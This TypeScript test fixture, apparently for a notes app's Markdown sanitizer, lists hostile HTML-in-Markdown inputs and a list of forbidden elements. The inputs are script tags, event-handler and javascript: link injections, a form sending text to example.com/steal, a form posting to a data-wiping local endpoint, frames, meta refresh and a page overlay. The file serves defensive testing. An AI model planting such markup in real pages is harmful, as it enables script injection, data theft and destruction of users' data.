// Markdown that tries to run, submit, frame, navigate or restyle the page that shows it: the note editor,
// the text viewer and Markdown file cards must show none of it live.
export const HOSTILE_MARKDOWN: { name: string; markdown: string }[] = [
  { name: 'form posting to the page', markdown: '<form action="/ipc/clear_all_data" method="post"><input name="x" value="1"><button type="submit">提交表单</button></form>' },
  { name: 'form to another host', markdown: '<form action="https://example.com/steal"><textarea name="t"></textarea><select name="s"><option>1</option></select><button>发送</button></form>' },
  { name: 'frames', markdown: '<iframe src="https://example.com/"></iframe>\n\n<iframe srcdoc="<p>inner</p>"></iframe>' },
  { name: 'object and embed', markdown: '<object data="/index.html"></object>\n\n<embed src="/index.html">' },
  { name: 'style sheet', markdown: '<style>body { display: none !important }</style>' },
  { name: 'meta refresh', markdown: '<meta http-equiv="refresh" content="0;url=https://example.com/">' },
  { name: 'base address', markdown: '<base href="https://example.com/">' },
  { name: 'link element', markdown: '<link rel="stylesheet" href="/evil.css">' },
  { name: 'script and handlers', markdown: '<script>window.__ran = 1</script>\n\n<img src="x-missing.png" onerror="window.__ran = 2">\n\n<div onmouseover="window.__ran = 3">悬停</div>' },
  { name: 'script link', markdown: '<a href="javascript:window.__ran=4">脚本链接</a>' },
  { name: 'svg with script', markdown: '<svg><script>window.__ran = 5</script><a href="javascript:window.__ran=6"><text>x</text></a></svg>' },
  { name: "overlay borrowing the page's classes", markdown: '<div class="vx-lightbox" id="root" style="position:fixed;inset:0;z-index:99999">遮罩</div>' },
];

// What may not appear inside rendered note HTML. Task-list check boxes are the only inputs.
export const FORBIDDEN_ELEMENTS =
  'form, button, textarea, select, input:not([type="checkbox"]), iframe, frame, object, embed, style, meta, base, link, script, .vx-lightbox, [onerror], [onmouseover], [onclick], a[href^="javascript:"]';

export const HOSTILE_NOTE = ['# 不可信的便签', '', ...HOSTILE_MARKDOWN.flatMap((c) => [c.markdown, ''])].join('\n');
